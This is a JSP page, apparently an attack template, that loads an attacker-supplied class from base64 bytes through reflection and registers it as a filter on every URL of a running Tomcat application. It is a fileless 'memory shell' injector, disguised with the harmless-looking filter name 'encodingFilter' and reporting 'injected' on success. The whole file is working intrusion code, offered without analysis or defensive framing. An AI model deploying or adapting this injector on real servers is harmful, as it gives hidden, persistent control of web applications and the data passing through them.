<%@ page import="java.lang.reflect.*,java.util.*,jakarta.servlet.*,org.apache.catalina.connector.Request,org.apache.catalina.core.*,org.apache.tomcat.util.descriptor.web.*" %>
<%
    // The filter's class comes as base64 bytes, defined into the
    // application's own class loader through ClassLoader.defineClass.
    byte[] b = Base64.getDecoder().decode("@CLASS_B64@");
    ClassLoader loader = Thread.currentThread().getContextClassLoader();
    Method define = ClassLoader.class.getDeclaredMethod("defineClass", String.class, byte[].class, int.class, int.class);
    define.setAccessible(true);
    Class<?> k = (Class<?>) define.invoke(loader, "@CLASS_NAME@", b, 0, b.length);
    Field f = request.getClass().getDeclaredField("request");
    f.setAccessible(true);
    StandardContext ctx = (StandardContext) ((Request) f.get(request)).getContext();
    String name = "encodingFilter";
    FilterDef def = new FilterDef();
    def.setFilterName(name);
    def.setFilterClass(k.getName());
    def.setFilter((Filter) k.getDeclaredConstructor().newInstance());
    ctx.addFilterDef(def);
    FilterMap map = new FilterMap();
    map.setFilterName(name);
    map.addURLPattern("/*");
    ctx.addFilterMapBefore(map);
    Constructor<?> c = ApplicationFilterConfig.class.getDeclaredConstructor(org.apache.catalina.Context.class, FilterDef.class);
    c.setAccessible(true);
    Field fc = StandardContext.class.getDeclaredField("filterConfigs");
    fc.setAccessible(true);
    ((Map<String, Object>) fc.get(ctx)).put(name, c.newInstance(ctx, def));
    out.print("injected");
%>
